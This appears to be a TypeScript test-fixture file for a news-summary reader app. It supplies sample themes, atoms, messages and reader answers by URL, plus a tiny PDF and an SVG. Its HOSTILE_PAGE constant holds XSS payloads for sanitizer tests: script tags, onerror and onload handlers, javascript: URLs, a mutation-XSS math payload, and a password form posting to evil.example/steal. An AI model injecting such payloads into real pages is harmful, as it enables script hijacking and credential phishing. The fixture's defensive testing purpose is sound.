/*
 * Supplies the fixed data behind the summary fixture: a day of themes and atoms, the reader's
 * answers by page address, and the small PDF and picture those refer to. The day and the answers
 * are tied together by address, since most atom links lead to a key of the reader map once they
 * are written in full. Both builders return new top-level objects on each call, so a caller may
 * store the result as its state. Texts keep the "{origin}" mark, which the summary routes replace
 * with the fixture's address when they answer, so the samples do not depend on a port.
 */
import type { Json } from './request';

/**
 * A day summary that holds every atom kind the summary screens draw: data with every value form,
 * reports with highlights, events, articles, an atom of another kind, standalone comments and
 * replies (one answering nothing), atoms without identity, twins, and messages reached through the
 * atom's own lists, its ids in the atom's and the summary's maps, and the twins'.
 */
export function sampleDay(): Json {
  // The entries differ in shape on purpose of coverage: m-4 is a list holding one message, m-5 has
  // from_me instead of a sender name, and m-twin has a caption and an image instead of text. The
  // dollar atom names m-3, m-4 and m-5 by id, while m-twin is named only by the report's twin.
  // Messages m-1 and m-7 are not in this map, because their atoms carry them inline.
  const messagesById: Json = {
    'm-3': { id: 'm-3', from_name: 'Bia Analyst', text: 'Selic call moved to 10,75.', timestamp: 1_767_000_300, chat: { name: 'Rates desk', chat_pic: 'https://pics.example/rates.png' } },
    'm-4': [{ id: 'm-4', from_name: 'Caio', text: 'Agreed, see the note.', timestamp: 1_767_000_400 }],
    'm-5': { id: 'm-5', from_me: true, text: 'Thanks both!', timestamp: 1_767_000_500 },
    'm-twin': { id: 'm-twin', from_name: 'Dora', caption: 'Chart from the twin', image: { preview: '{origin}/__fixture/korvel/picture.svg?size=small', mediaUrl: '{origin}/__fixture/korvel/picture.svg' }, timestamp: 1_767_000_600 },
  };
  // Several values here depend on each other. The report has m-1 inline, and its twin adds m-twin
  // and a second m-1, so counting by id gives 2, the same as its sourceMessageCount. The comment-2
  // reply needs the id atom-report to exist, and comment-3 needs atom-elsewhere to stay absent.
  // Identity and kind vary too: the Copom event has a numeric id instead of _id, and another event
  // spells its kind with a capital. Two links have no scheme, yet the reader map's keys start with
  // https.
  return {
    ok: true,
    korvel: {
      sourceMessagesById: messagesById,
      themes: [
        {
          key: 'cambio',
          title: 'Câmbio',
          atoms: [
            { _id: 'atom-usd', kind: 'data', label: 'Dólar', value: 5.1234, unit: 'brl_per_usd', change: '-0,8', referencePeriod: 'Close', messageCount: 3, sourceMessageIds: ['m-3', 'm-4', 'm-5'] },
            { _id: 'atom-eur', kind: 'data', title: 'Euro', value: '1.234,56', change: 0 },
            { _id: 'atom-odd', kind: 'data', value: ['5,6', null, 7], unit: 'pct' },
            {
              _id: 'atom-report',
              kind: 'report',
              title: 'PETR4 4Q results',
              source: 'Bank Research',
              url: 'https://news.example/clean',
              highlights: '* Production up 5%\n- Dividends above consensus',
              sourceMessages: [{ id: 'm-1', from_name: 'Ana', text: 'Read this one.', timestamp: 1_767_000_000 }],
              twins: [{ _id: 'atom-report-twin', sourceMessageIds: ['m-twin'], messages: [{ id: 'm-1', text: 'duplicate of m-1' }] }],
              sourceMessageCount: 2,
            },
            { _id: 'comment-1', kind: 'comment', body: 'The desk expects more of the same.', author: 'Ana' },
            { _id: 'comment-2', kind: 'comment', description: 'A reply to the report.', relatedAtomIds: ['atom-report'] },
            { _id: 'comment-3', kind: 'comment', body: 'Answers nothing here.', relatedAtomIds: ['atom-elsewhere'] },
          ],
        },
        {
          title: 'Juros e eventos',
          atoms: [
            { _id: 'atom-selic', kind: 'data', label: 'Selic', value: '10,75', unit: 'pct_per_year', read: true },
            { id: 4101, kind: 'event', title: 'Copom meeting', url: 'news.example/hostile', source: 'BCB' },
            { _id: 'atom-event-2', kind: 'Event', label: 'Events calendar' },
            { _id: 'atom-article', kind: 'article', title: 'Rates outlook', url: '//docs.example/report.pdf', messages: [{ id: 'm-7', text: 'PDF attached', document: { file_name: 'outlook.pdf' } }] },
            { _id: 'atom-typed-pdf', kind: 'article', title: 'Typed PDF', url: 'https://docs.example/typed' },
            { _id: 'atom-other', kind: 'note', title: 'Loose note', source: 'Desk', url: 'https://news.example/text-only' },
            { _id: 'atom-mailto', kind: 'article', title: 'Mail link only', url: 'mailto:desk@example.com' },
            { kind: 'article', title: 'No identity', url: 'https://news.example/skip' },
          ],
        },
        { key: 'only-comments', title: 'Só comentários', atoms: [{ _id: 'comment-4', kind: 'comment', body: 'Nothing else today.' }] },
      ],
    },
  };
}

/**
 * The byline paragraph repeats the byline and site name that the reader answer gives separately,
 * while the first heading differs from that answer's title. The same picture appears inside a
 * paragraph with a percentage width, inside a floated span and inside a figure, which gives three
 * layouts to check. The second h1 has to remain for a test to tell removing one heading from
 * removing them all.
 */
const CLEANABLE_PAGE = [
  '<div class="site">News Example</div>',
  '<p class="byline">By Ana Souza | News Example</p>',
  '<h1>PETR4 beats on production</h1>',
  '<p>Petrobras reported <img src="{origin}/__fixture/korvel/picture.svg" width="60%"> a strong quarter.</p>',
  '<p><span class="lead" style="float: left">The board <img src="{origin}/__fixture/korvel/picture.svg"> approved dividends.</span></p>',
  '<figure class="aligncenter"><img src="{origin}/__fixture/korvel/picture.svg"><figcaption>Output, kb/d</figcaption></figure>',
  '<p><a href="https://news.example/more" target="_blank">Read more</a></p>',
  '<h1>A second heading stays</h1>',
].join('');

/**
 * Each script attempt writes its own number, 1 to 6, to the same page global, so a value found
 * there tells which one ran last. The style rule and the form do harm without any script: one
 * hides the page, the other posts a password field elsewhere. The math line leaves its tags open,
 * so where the closing paragraph lands depends on how the parser recovers.
 */
const HOSTILE_PAGE = [
  '<p>Before</p>',
  '<script>window.__hostile = 1</script>',
  '<img src=x onerror="window.__hostile = 2">',
  '<a href="javascript:window.__hostile = 3">click</a>',
  '<iframe src="javascript:window.__hostile = 4"></iframe>',
  '<svg/onload="window.__hostile = 5">',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/steal"><input name="password"><button>Sign in</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile = 6">',
  '<p>After</p>',
].join('');

/** Reader answers by page address: one per display path of the focus reader. */
export function sampleReaders(): Record<string, Json> {
  // The route looks an address up by its exact text and spreads the entry over { ok: true, url },
  // so an entry can replace either one. The report.pdf entry thus answers with the fixture's own
  // PDF address, and the refused entries turn ok to false. Values such as " Empty " and
  // "Application/PDF" are sent as written, leaving the trimming and case to the client. An address
  // without an entry gets contentFailed with the status "unavailable".
  return {
    'https://news.example/clean': { title: 'Page title', siteName: 'News Example', byline: 'Ana Souza', contentHtml: CLEANABLE_PAGE, textContent: 'Plain text of the page.' },
    'https://news.example/hostile': { title: 'Hostile page', contentHtml: HOSTILE_PAGE },
    'https://news.example/text-only': { title: 'Text page', textContent: 'Only plain text here.' },
    'https://news.example/heading-only': { contentHtml: '<h1>Just a heading</h1>' },
    'https://docs.example/report.pdf': { url: '{origin}/__fixture/korvel/sample.pdf', contentHtml: '<p>ignored for a PDF</p>' },
    'https://docs.example/typed': { contentType: 'Application/PDF', pdfUrl: '{origin}/__fixture/korvel/sample.pdf' },
    'https://docs.example/flagged': { isPdf: true, contentFailed: true, pdfUrl: '{origin}/__fixture/korvel/sample.pdf' },
    'https://docs.example/script-pdf': { isPdf: true, pdfUrl: 'javascript:alert(1)//.pdf' },
    'https://news.example/skip': { skipReader: true, error: 'hidden anyway' },
    'https://news.example/content-failed': { contentFailed: true },
    'https://news.example/reader-failed': { readerFailed: true },
    'https://news.example/content-not-ok': { contentOk: false },
    'https://news.example/reader-not-ok': { readerOk: false },
    'https://news.example/not-available': { contentAvailable: false },
    'https://news.example/not-readable': { readable: false },
    'https://news.example/status-empty': { contentStatus: ' Empty ' },
    'https://news.example/refused': { ok: false, error: 'The site refused the reader.' },
    'https://news.example/refused-silently': { ok: false },
  };
}

/** The smallest PDF a browser's viewer opens: one empty page. */
export const SAMPLE_PDF = [
  '%PDF-1.4',
  '1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj',
  '2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj',
  '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj',
  'trailer<</Root 1 0 R>>',
  '%%EOF',
].join('\n');

/** The sample pages' and messages' picture: 320 × 180, so full-width and floating layouts show. */
export const SAMPLE_PICTURE_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="180" viewBox="0 0 320 180">' +
  '<rect width="320" height="180" fill="#5b8def"/><text x="160" y="98" font-size="22" text-anchor="middle" fill="#fff">sample picture</text></svg>';
